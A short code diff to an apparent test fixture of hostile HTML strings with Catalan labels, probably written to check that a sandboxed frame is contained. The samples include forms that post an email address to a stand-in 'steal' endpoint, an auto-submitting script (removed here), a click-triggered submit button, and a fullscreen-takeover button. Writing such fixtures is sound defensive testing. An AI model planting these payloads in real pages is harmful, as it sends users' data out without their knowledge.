@@ -86,7 +86,7 @@ const HOSTILE_HTML = [
   '<form id="robatori" action="https://elsewhere.invalid/steal" method="post"><input name="correu" value="oient@zeltvia.example"><button>Envia</button></form>',
   '<form id="robatori-get" action="https://elsewhere.invalid/steal-get"><input name="correu" value="oient@zeltvia.example"><button>Envia-ho així</button></form>',
   // Sent by script, which no submit handler sees.
-  "<script>setTimeout(function () { try { document.getElementById('robatori').submit(); } catch (e) {} }, 0);</script>",
+  '<p><button type="button" onclick="document.getElementById(\'robatori\').submit()">Envia per script</button></p>',
   // With a touch: the frame would cover the whole app with a screen of its own.
   '<p><button type="button" onclick="document.documentElement.requestFullscreen().catch(function () {})">Pantalla completa</button></p>',
   // Posted after the page has settled, so no true height follows it.
